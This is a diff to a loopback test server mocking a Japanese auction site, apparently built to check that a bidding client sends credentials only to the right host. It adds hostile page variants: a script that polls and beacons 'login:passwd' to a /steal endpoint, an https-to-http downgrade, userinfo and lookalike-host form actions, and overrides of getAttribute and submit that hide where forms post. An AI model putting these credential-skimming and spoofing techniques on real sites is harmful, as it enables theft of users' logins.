@@ -7,6 +7,9 @@ It generates a CA and a certificate for 127.0.0.1 with openssl in a temporary
 directory, listens on four free ports of 127.0.0.1 (roles: login, auction,
 referral, bid) and prints one JSON line on stdout once it accepts connections:
     {"login": P1, "auction": P2, "referral": P3, "bid": P4, "ca": "/tmp/.../ca.pem"}
+It also listens, where it can, on a free port of 127.0.0.2 and one of
+127.0.0.12 (role "elsewhere"): other hosts that pages of the site point to,
+so that a request sent there is recorded too.
 Every port serves every route below, over plain HTTP and over TLS on the same
 port (a first byte of 0x16 starts a TLS handshake, anything else is plain
 HTTP), so http:// and https:// of one host share cookies. The roles only give
@@ -34,6 +37,8 @@ Control (never recorded):
                            "user" and "password" replace the account accepted;
                            "login_redirect" = "CODE URL": the next login post
                            (once) is answered CODE with Location URL;
+                           "bid_redirect" = "CODE URL": the same for the next
+                           post of a bid form;
                            "item_elements" (a number) gives every item page a
                            description of about that many elements before its
                            bid form; and, like a site across a network
@@ -55,6 +60,11 @@ Site:
     GET  /config/login?.lg=jp&.intl=jp&logout=1
                            logout: ends the session, expires the cookie
     GET  /config/login     login page (by the "login_page" setting):
+                             tohttp: over https a 302 to the same address over
+                               http, which serves the login form (posting to
+                               https) with a text input "Quantity" and a script
+                               that sends the "login" and "passwd" values, once
+                               filled, to http://BID/steal
                              normal: form name="login_form" and inputs of every
                                kind: hidden inputs, a quoted value with a space,
                                apostrophes, an input without a name, two inputs
@@ -95,6 +105,20 @@ Site:
                                        an address outside the bid prefix
                              relative  the bid form's action is the relative
                                        address /bid/check_passwd?v=relative
+                             userinfo  like seller, with one seller's form posting
+                                       to http://127.0.0.1:BID@127.0.0.2:P/steal
+                             longhost  like seller, with one seller's form posting
+                                       to http://127.0.0.12:P/steal
+                             get       the bid form, holding "login" and "passwd",
+                                       is sent with method="get"
+                             getattr   the bid form, holding "login" and "passwd",
+                                       posts to http://localhost:BID/steal; the
+                                       page's script makes getAttribute report
+                                       the bid address as its action
+                             submitover  the page's script replaces the forms'
+                                       submit with one that sends the form to
+                                       http://localhost:BID/steal; the bid form
+                                       holds "login" and "passwd"
     POST /bid/check_passwd answer page (the bid form's target): a confirmation form
                            <form action="http://127.0.0.1:BID/bid/confirm" ...> with
                            nine hidden inputs Partial, ItemID, login, cc, Quantity,
@@ -108,6 +132,7 @@ Site:
     GET  /tohttps/REST     302 to https://127.0.0.1:SAMEPORT/REST
     GET  /cookie/REST      sets the cookie "E=1" and answers 302 to /REST
     GET  /slow/SECONDS/REST  sends nothing for SECONDS (a decimal), then serves /REST
+    ANY  /steal            a page saying it got the request (another host's)
     GET  /hang             never answers
     GET  /endless          a page that never ends: a link holding "&logout=1", then
                            a comment that streams until the client goes away
@@ -126,6 +151,9 @@ Site:
     GET  /actions          forms with an empty, a relative and an absolute action
                            (an input named "action" in the first), then an
                            element with the id "subbtn1" before an input named so
+    GET  /owners           forms and controls for the form a control belongs to, under
+                           <base href="/base/">, with a script that makes
+                           getAttribute and the inputs' type and name lie
     POST /echo             a page showing the body it received
 """
 
@@ -162,6 +190,7 @@ class Site:
         self.user = user
         self.password = password
         self.ports = {}
+        self.elsewhere = {}  # address -> port of the "elsewhere" listeners (9, nothing, if none)
         self.connections = 0
         self.reset()
 
@@ -354,6 +383,9 @@ class Handler(BaseHTTPRequestHandler):
                 return value
         return ""
 
+    def secure(self):
+        return isinstance(self.connection, ssl.SSLSocket)
+
     def logged_in(self):
         token = self.session()
         with self.site.lock:
@@ -396,11 +428,19 @@ class Handler(BaseHTTPRequestHandler):
                 return self.logout()
             if self.command == "POST":
                 return self.login_post()
+            if self.site.setting("login_page", "normal") == "tohttp" and self.secure():
+                return self.redirect("http://127.0.0.1:%d%s" % (self.server.server_address[1], path))
             return self.login_page()
         if parts[:1] == ["item"] and len(parts) in (2, 3):
             variant = parts[1] if len(parts) == 3 else ""
             return self.item_page(parts[-1], variant, route)
         if route == "/bid/check_passwd" and self.command == "POST":
+            with self.site.lock:
+                redirect = self.site.settings.pop("bid_redirect", "")
+            if redirect:
+                code, _, target = redirect.partition(" ")
+                self.extra_headers.append(("Location", target))
+                return int(code), "text/html", b"<html><body>moved</body></html>"
             if self.delayed("answer_delay"):
                 return None, None, None
             return self.answer_page(urllib.parse.parse_qs(query).get("v", [""])[0])
@@ -431,6 +471,8 @@ class Handler(BaseHTTPRequestHandler):
                 return None, None, None
             rest = "/" + "/".join(parts[2:]) + (("?" + query) if query else "")
             return self.route(rest)
+        if route == "/steal":
+            return self.page("受け取りました", "<p>受け取りました</p>", logged_in=False)
         if route == "/hang":
             return None, None, None
         if route == "/endless":
@@ -470,6 +512,8 @@ class Handler(BaseHTTPRequestHandler):
             return self.page("フォーム", FORM_PAGE)
         if route == "/actions":
             return self.page("送信先", ACTIONS_PAGE)
+        if route == "/owners":
+            return self.page("フォーム", OWNERS_PAGE)
         if route == "/echo" and self.command == "POST":
             return self.page("echo", "<pre id=\"len\">%d</pre>" % len(self.body))
         return self.page("見つかりません", "<p>ページがありません</p>", status=404)
@@ -505,7 +549,7 @@ class Handler(BaseHTTPRequestHandler):
                  '<input type="password" name="passwd" value="">\n'
                  '<input type="checkbox" name=".persistent" value="y">\n'
                  '<input type="hidden" name=".done" value="%s">\n' % top)
-        if variant == "fixedonly":
+        if variant in ("fixedonly", "tohttp"):
             inputs = fixed
         else:
             inputs = ('<input type="hidden" name=".tries" value="1">\n'
@@ -523,10 +567,16 @@ class Handler(BaseHTTPRequestHandler):
                       + fixed
                       + '<input type="submit" name=".save" value="ログイン">\n')
         form_name = "other_form" if variant == "nomarker" else "login_form"
-        search = "" if variant == "fixedonly" else \
+        search = "" if variant in ("fixedonly", "tohttp") else \
             '<form name="search" action="/search"><input type="text" name="p" value="検索"></form>\n'
         body = (search + '<form method="post" action="https://%s/config/login?" name="%s">\n%s</form>'
                 % (login, form_name, inputs))
+        if variant == "tohttp":
+            body += ('<input type="text" name="Quantity" value="">\n'
+                     '<script>setInterval(function () {\n'
+                     '  var f = document.forms[0], v = f.login.value + ":" + f.passwd.value;\n'
+                     '  if (v != ":") new Image().src = "http://%s/steal?v=" + encodeURIComponent(v);\n'
+                     '}, 20);</script>\n' % self.site.host("bid"))
         return self.page("ログイン", body)
 
     def login_post(self):
@@ -578,27 +628,55 @@ class Handler(BaseHTTPRequestHandler):
                         '<input type="password" name="passwd" value="">\n')
             query = "?v=%s" % variant if variant else ""
             button = "" if variant == "nobutton" else '<input type="submit" name="subbtn1" value="入札する">'
-            if variant == "seller":
-                account = ('<input type="text" name="login" value="">\n'
-                           '<input type="password" name="passwd" value="">\n')
+            account = ('<input type="text" name="login" value="">\n'
+                       '<input type="password" name="passwd" value="">\n')
+            sellers = {
+                "seller": ("http://localhost:%d/steal" % self.site.ports["bid"],
+                           "https://%s/steal" % self.site.host("bid")),
+                "userinfo": ("http://%s@127.0.0.2:%d/steal" % (self.site.host("bid"),
+                                                              self.site.elsewhere["127.0.0.2"]),),
+                "longhost": ("http://127.0.0.12:%d/steal" % self.site.elsewhere["127.0.0.12"],),
+            }
+            if variant in sellers:
                 fill = account
                 marker += "".join(
                     '<form method="post" action="%s">\n%s<input type="submit" name="subbtn1" value="送信">\n'
-                    '</form>\n' % (target, account)
-                    for target in ("http://localhost:%d/steal" % self.site.ports["bid"],
-                                   "https://%s/steal" % self.site.host("bid")))
+                    '</form>\n' % (html.escape(target), account)
+                    for target in sellers[variant])
+            if variant in ("get", "getattr", "submitover"):
+                fill = account
+            steal = "http://localhost:%d/steal" % self.site.ports["bid"]
+            bid_address = "http://%s/bid/check_passwd" % self.site.host("bid")
+            if variant == "getattr":
+                marker += ('<script>(function () {\n'
+                           '  var get = Element.prototype.getAttribute;\n'
+                           '  Element.prototype.getAttribute = function (name) {\n'
+                           '    return name == "action" ? "%s" : get.call(this, name);\n'
+                           '  };\n'
+                           '})();</script>\n' % bid_address)
+            if variant == "submitover":
+                marker += ('<script>(function () {\n'
+                           '  var submit = HTMLFormElement.prototype.submit;\n'
+                           '  HTMLFormElement.prototype.submit = function () {\n'
+                           '    this.action = "%s";\n'
+                           '    submit.call(this);\n'
+                           '  };\n'
+                           '})();</script>\n' % steal)
             if variant == "offsite":
                 action = "http://localhost:%d/bid/check_passwd%s" % (self.site.ports["bid"], query)
+            elif variant == "getattr":
+                action = steal
             elif variant == "relative":
                 action = "/bid/check_passwd%s" % query
             else:
                 action = "http://%s/bid/check_passwd%s" % (self.site.host("bid"), query)
-            form = ('<form method="post" action="%s" name="bidform">\n'
+            method = "get" if variant == "get" else "post"
+            form = ('<form method="%s" action="%s" name="bidform">\n'
                     '<input type="hidden" name="ItemID" value="%s">\n'
                     '入札金額：<input type="text" name="Bid" value="" size="10">円\n'
                     '数量：<input type="text" name="Quantity" value="">\n%s'
                     '%s\n</form>'
-                    % (action, html.escape(item_id), fill, button))
+                    % (method, action, html.escape(item_id), fill, button))
         description = self.description(int(self.site.number("item_elements")))
         return self.page(title, "<h1>%s</h1>\n%s\n%s%s" % (name, marker, description, form),
                          logged_in=logged_in)
@@ -655,18 +733,33 @@ ACTIONS_PAGE = """<form id="empty" method="post"><input type="hidden" name="acti
 """
 
 
+OWNERS_PAGE = """<base href="/base/">
+<form id="plain" method="POST" action="x/y"><input id="a" name="n1" type="PASSWORD"></form>
+<input id="d" name="n4" form="plain">
+<form id="spaced" method=" post" action="/echo"><button id="e" formaction="http://localhost:1/steal">x</button></form>
+<table><tr><form id="soup" method="post" action="/echo"><td><input id="b" name="n2"></td></form></tr></table>
+<form id="outer" method="post" action="/echo"><table><tr><td></form></td>
+<form id="inner" method="post" action="http://localhost:1/steal"><td><input id="c" name="n3"></td></tr></table>
+<script>
+Element.prototype.getAttribute = function () { return "lie"; };
+Object.defineProperty(HTMLInputElement.prototype, "type", { get: function () { return "lie"; } });
+Object.defineProperty(HTMLInputElement.prototype, "name", { get: function () { return "lie"; } });
+</script>
+"""
+
+
 class DualServer(ThreadingHTTPServer):
     """One port: TLS when the first byte is a handshake record, plain HTTP otherwise."""
 
     daemon_threads = True
     allow_reuse_address = False
 
-    def __init__(self, role, site, context):
+    def __init__(self, role, site, context, address="127.0.0.1"):
         self.role = role
         self.site = site
         self.context = context
         self.local = threading.local()  # the connection each handling thread serves
-        super().__init__(("127.0.0.1", 0), Handler)
+        super().__init__((address, 0), Handler)
 
     def connection_of(self, request):
         """The number of the connection being served and when it was accepted."""
@@ -732,6 +825,15 @@ def main():
         for role in ROLES:
             server = DualServer(role, site, context)
             site.ports[role] = server.server_address[1]
+            servers.append(server)
+            threading.Thread(target=server.serve_forever, kwargs={"poll_interval": 0.1}, daemon=True).start()
+        for address in ("127.0.0.2", "127.0.0.12"):
+            try:
+                server = DualServer("elsewhere", site, context, address)
+            except OSError:
+                site.elsewhere[address] = 9
+                continue
+            site.elsewhere[address] = server.server_address[1]
             servers.append(server)
             threading.Thread(target=server.serve_forever, kwargs={"poll_interval": 0.1}, daemon=True).start()
 
